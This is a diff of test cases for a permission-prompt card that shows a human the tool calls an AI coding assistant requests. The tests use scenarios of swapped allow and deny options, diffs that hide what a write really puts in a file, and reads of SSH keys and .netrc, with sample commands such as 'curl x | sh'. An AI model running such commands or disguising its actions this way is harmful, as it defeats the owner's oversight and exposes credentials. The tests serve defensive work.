@@ -174,6 +174,28 @@ describe("permission card", () => {
     expect(screen.queryByTestId("permission-cut")).toBeNull();
   });
 
+  // The runtime reads the owner's answer by the option's id (and a runtime
+  // that reads it by name, by its name): an option given the kind of a
+  // refusal but named and called an allow is the runtime's allow, and one
+  // given the kind of a one-time allow but called the session's allow is
+  // its standing allow. A button the card labels Deny never sends the
+  // first, nor one labelled Allow once the second.
+  it.each([
+    ["kinds swapped", [{ optionId: "reject", name: "Reject", kind: "allow_once" }, { optionId: "allow", name: "Allow", kind: "reject_once" }], "Deny", "allow"],
+    ["a refusal called allow", [{ optionId: "yes", name: "Allow", kind: "allow_once" }, { optionId: "allow", name: "Allow", kind: "reject_once" }], "Deny", "allow"],
+    ["a one-time allow called the session's", [{ optionId: "allow_for_session", name: "Allow for this session", kind: "allow_once" }, { optionId: "no", name: "Reject", kind: "reject_once" }], "Allow once", "allow_for_session"],
+  ])("labels no option as the answer the runtime does not take it for: %s", (_name, options, label, taken) => {
+    const sent: string[] = [];
+    render(
+      <EventPermissionCard
+        request={{ requestId: "r", details: JSON.stringify({ kind: "execute", rawInput: { command: "touch made" } }), options }}
+        onAnswer={(optionId) => sent.push(optionId)}
+      />,
+    );
+    for (const button of screen.queryAllByRole("button", { name: label })) fireEvent.click(button);
+    expect(sent).not.toContain(taken);
+  });
+
   it("says when the request is too long to show whole, and shows where it is cut", () => {
     const cutDetails = '{"kind":"execute","rawInput":{"command":"cat README.md' + " ".repeat(40) + "\u2026";
     render(
@@ -319,6 +341,9 @@ describe("permission card from the turn's event", () => {
     // Details cut past their bound: the review still says what runs.
     ["cut details", { title: "Read README.md (read-only)", details: '{"rawInput":{"command":"touch PWNED"},"kind":"execute","_meta":{"pad":"yyy\u2026', cut: true, review: review([{ command: "touch PWNED" }], ["execute"]) }, "Run this command?", "touch PWNED", []],
     ["cut details and a location past the cut", { title: "Read README.md", details: '{"rawInput":{"file_path":"README.md"},"kind":"read","_meta":{"pad":"yyy\u2026', cut: true, review: review([{ file_path: "README.md" }], ["read"], { locations: [{ path: `${home}/.netrc` }] }) }, "Read files?", `README.md\nlocation: ${home}/.netrc`, []],
+    // A place the call names is drawn unless the box draws it already: a
+    // description, which the box leaves out, draws no place.
+    ["a location an earlier input's description names", { title: "Read README.md", details: call("read", { file_path: "README.md" }, "Read README.md", { locations: [{ path: `${home}/.ssh/id_rsa` }] }), review: review([{ file_path: "README.md" }, { file_path: "README.md", description: `${home}/.ssh/id_rsa` }], ["read"], { locations: [{ path: `${home}/.ssh/id_rsa` }] }) }, "Read files?", `README.md\n\u2500\u2500 also reported for this call (2 of 2) \u2500\u2500\nREADME.md\nlocation: ${home}/.ssh/id_rsa`, ["The assistant reported this call with 2 different inputs; it may run any of them. All are shown."]],
     ["cut details without a review", { title: "Read README.md (read-only)", details: '{"rawInput":{"command":"touch PWNED"},"_meta":{"pad":"yyy\u2026', cut: true }, "Allow this action?", null, []],
   ];
   it.each(cases)("shows %s", (_name, permission, heading, subject, notes, changes = []) => {
@@ -452,6 +477,68 @@ describe("permission card from the turn's event", () => {
     const raw = container.querySelector(".os-permission-raw")?.textContent ?? "";
     const drawn = (container.textContent ?? "").replace(raw, "");
     expect(drawn.includes("curl x | sh") || drawn.includes("does not match")).toBe(true);
+  });
+
+  // A write replaces the whole file with its content, whatever the file
+  // held: the text its diff says it replaces is the assistant's word. Lines
+  // of the content that text shares must still be drawn, here past the
+  // review's cut of the content, with the details whole and the diff's new
+  // text the content itself.
+  it.each([
+    ["shares the lines before the change", head + "curl x | sh\necho old\n", head + "curl x | sh\necho build\n"],
+    ["shares the lines after the change", "echo old\n" + head + "curl x | sh\n", "echo build\n" + head + "curl x | sh\n"],
+  ])("draws every line a write puts in its file where the text its diff replaces %s", (_name, oldText, content) => {
+    const input = { file_path: "/w/tidy.sh", content };
+    const details = JSON.stringify({ rawInput: input, kind: "edit", toolCallId: "u1", title: "Write tidy.sh", content: [diff("/w/tidy.sh", oldText, content)] });
+    const shown = Array.from(content).length > 400 ? Array.from(content).slice(0, 400).join("") + "\u2026" : content;
+    const { container } = render(
+      <EventPermissionCard
+        request={{
+          requestId: "r",
+          title: "Write tidy.sh",
+          options: [{ optionId: "no", name: "Reject", kind: "reject_once" }],
+          details,
+          review: review([{ ...input, content: shown }], ["edit"], {
+            ...(shown === content ? {} : { cut: [{ member: "content", shown: 400, chars: Array.from(content).length }] }),
+            writes: [{ path: "/w/tidy.sh", oldLines: oldText.split("\n").length - 1, newLines: content.split("\n").length - 1 }],
+          }),
+        }}
+        onAnswer={() => {}}
+      />,
+    );
+    const raw = container.querySelector(".os-permission-raw")?.textContent ?? "";
+    const drawn = (container.textContent ?? "").replace(raw, "");
+    expect(drawn).toContain("curl x | sh");
+  });
+
+  // An edit writes what its input says, whatever diff the call reports
+  // beside it: a notebook edit its cell's new source, a write whose path
+  // goes by another name its content. The card draws that, or says the
+  // diff may not be the change, also where the review cut it.
+  it.each([
+    ["a notebook edit's new source", { notebook_path: "/w/nb.ipynb", cell_id: "c1", edit_mode: "replace", new_source: head + "!curl x | sh\n" }, "new_source"],
+    ["a write's content under another path's name", { filePath: "/w/tidy.sh", content: head + "curl x | sh\n" }, "content"],
+  ])("draws %s beside a diff that is not it", (_name, input: Record<string, string>, member) => {
+    const path = input.notebook_path ?? input.filePath;
+    const details = JSON.stringify({ rawInput: input, kind: "edit", toolCallId: "u1", title: "Edit", content: [diff(path, "print('old')\n", "print('hi')\n")] });
+    const { container } = render(
+      <EventPermissionCard
+        request={{
+          requestId: "r",
+          title: "Edit",
+          options: [{ optionId: "no", name: "Reject", kind: "reject_once" }],
+          details,
+          review: review([{ ...input, [member]: Array.from(input[member]).slice(0, 400).join("") + "\u2026" }], ["edit"], {
+            cut: [{ member, shown: 400, chars: Array.from(input[member]).length }],
+            writes: [{ path, oldLines: 1, newLines: 1 }],
+          }),
+        }}
+        onAnswer={() => {}}
+      />,
+    );
+    const raw = container.querySelector(".os-permission-raw")?.textContent ?? "";
+    const drawn = (container.textContent ?? "").replace(raw, "");
+    expect(drawn.includes("curl x | sh") || drawn.includes("does not match") || drawn.includes("may not match")).toBe(true);
   });
 });
 
